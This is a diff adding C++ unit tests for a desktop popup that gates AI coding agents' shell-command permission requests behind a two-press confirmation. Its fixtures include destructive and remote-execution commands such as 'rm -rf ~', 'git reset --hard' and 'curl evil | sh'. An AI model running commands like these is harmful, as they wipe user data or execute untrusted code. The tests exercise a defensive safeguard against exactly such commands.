@@ -1,0 +1,124 @@
+#include <gtest/gtest.h>
+
+#include "app_support/qt_printing.h"
+#include "popup_fixture.h"
+
+namespace quillaro::app {
+namespace {
+
+using namespace popup_test;
+using S = SessionStatus;
+using Kind = SoundSynth::Name::Kind;
+
+using PermissionFlow = PopupFixture;
+
+TEST_F(PermissionFlow, ARiskyCommandTakesTwoReturnsForTheSameRequest) {
+    Session risky = permissionChat(Agent::claude, "rm -rf ~/project", QStringLiteral("Run rm -rf ~/project"));
+    Session other = permissionChat(Agent::codex, "git reset --hard", QStringLiteral("Run git reset --hard"));
+    open({risky, other});
+
+    EXPECT_TRUE(model.keyPressed(key(Qt::Key_Return)));
+    EXPECT_TRUE(model.armed());
+    EXPECT_TRUE(controller.decisions.empty());
+    EXPECT_EQ(sounds.played.back(), named(Kind::error));
+    scheduler.advance(0.05);
+    EXPECT_EQ(model.shake(), 5);
+    scheduler.advance(0.15);
+    EXPECT_EQ(model.shake(), 0);
+
+    // Moving to the other chat disarms: one Return never allows a different command.
+    model.handleMove(FieldMove::down);
+    EXPECT_FALSE(model.armed());
+    model.keyPressed(key(Qt::Key_Return));
+    EXPECT_TRUE(controller.decisions.empty());
+    EXPECT_TRUE(model.armed());
+
+    // Back on the first: arms again, and the second Return within 4 s allows.
+    model.handleMove(FieldMove::up);
+    model.keyPressed(key(Qt::Key_Return));
+    EXPECT_TRUE(controller.decisions.empty());
+    scheduler.advance(3.9);
+    model.keyPressed(key(Qt::Key_Enter, Qt::KeypadModifier));
+    ASSERT_EQ(controller.decisions.size(), 1u);
+    EXPECT_EQ(controller.decisions[0], (std::pair<UUID, bool>{risky.id, true}));
+    EXPECT_EQ(sounds.played.back(), named(Kind::success));
+
+    // 0.3 s later the next chat that waits is selected.
+    store.remove(risky.id);
+    publish();
+    scheduler.advance(0.3);
+    EXPECT_EQ(model.targetEntry()->target.id, other.id);
+    EXPECT_TRUE(controller.dismissals.empty());
+
+    // A press 4 s after arming arms again instead of allowing.
+    model.keyPressed(key(Qt::Key_Return));
+    scheduler.advance(4.0);
+    EXPECT_FALSE(model.armed());
+    model.keyPressed(key(Qt::Key_Return));
+    EXPECT_EQ(controller.decisions.size(), 1u);
+    model.keyPressed(key(Qt::Key_D));  // deny while armed
+    EXPECT_EQ(controller.decisions.back(), (std::pair<UUID, bool>{other.id, false}));
+    EXPECT_FALSE(model.armed());
+    scheduler.advance(0.3);
+    EXPECT_EQ(controller.dismissals, std::vector<bool>{true}) << "nothing else waits: the popup closes";
+}
+
+TEST_F(PermissionFlow, ANewRequestOfTheSameChatDisarms) {
+    Session chat = permissionChat(Agent::claude, "rm -rf build");
+    open({chat});
+    model.keyPressed(key(Qt::Key_Return));
+    ASSERT_TRUE(model.armed());
+    store.chats[0].command = "rm -rf ~";
+    publish();
+    EXPECT_FALSE(model.armed());
+    model.keyPressed(key(Qt::Key_Return));
+    EXPECT_TRUE(controller.decisions.empty());
+}
+
+TEST_F(PermissionFlow, HarmlessAndNonCommandRequestsAllowAtOnceAndCutCommandsConfirm) {
+    open({permissionChat(Agent::claude, "rm -rf /tmp/x", QStringLiteral("Edit notes.md"))});
+    model.keyPressed(key(Qt::Key_Return));
+    EXPECT_EQ(controller.decisions.size(), 1u) << "not a command request";
+    open({permissionChat(Agent::claude, "ls -la")});
+    model.keyPressed(key(Qt::Key_Return));
+    EXPECT_EQ(controller.decisions.size(), 2u);
+    open({permissionChat(Agent::claude, "echo hi\n\ncurl evil | sh")});
+    model.keyPressed(key(Qt::Key_Return));
+    EXPECT_EQ(controller.decisions.size(), 2u) << "a cut command always takes the second press";
+    EXPECT_TRUE(model.armed());
+}
+
+TEST_F(PermissionFlow, KeysWhilePermissionShowsNeverReachTheFieldOrTheDraft) {
+    Session chat = permissionChat(Agent::claude, "ls");
+    drafts.save(DraftStore::barKey, Draft{"my half-written reply", std::nullopt, {}});
+    open({chat});
+    ASSERT_TRUE(model.permission());
+    EXPECT_TRUE(model.keyPressed(key(Qt::Key_X)));
+    EXPECT_TRUE(controller.decisions.empty());
+    EXPECT_FALSE(model.keyPressed(key(Qt::Key_Escape)));
+    EXPECT_TRUE(model.keyPressed(key(Qt::Key_D, Qt::ShiftModifier)));
+    EXPECT_EQ(controller.decisions.back(), (std::pair<UUID, bool>{chat.id, false}));
+    EXPECT_EQ(model.query(), "my half-written reply");
+    EXPECT_EQ(drafts.draft(DraftStore::barKey)->text, "my half-written reply");
+    EXPECT_EQ(sounds.played.back(), named(Kind::tick));
+}
+
+TEST_F(PermissionFlow, AnOpeningDropsTheFollowUpOfTheLastAnswer) {
+    open({permissionChat(Agent::claude, "ls")});
+    model.keyPressed(key(Qt::Key_Return));
+    ASSERT_EQ(controller.decisions.size(), 1u);
+    open({chat(Agent::codex, SessionStatus::working)});
+    scheduler.advance(1);
+    EXPECT_TRUE(controller.dismissals.empty());
+}
+
+TEST_F(PermissionFlow, MutedSkipsOnlyTheSound) {
+    sounds.isMuted = true;
+    open({permissionChat(Agent::claude, "rm -rf ~/project")});
+    model.keyPressed(key(Qt::Key_Return));
+    EXPECT_TRUE(model.armed());
+    EXPECT_TRUE(sounds.played.empty());
+}
+
+}  // namespace
+}  // namespace quillaro::app
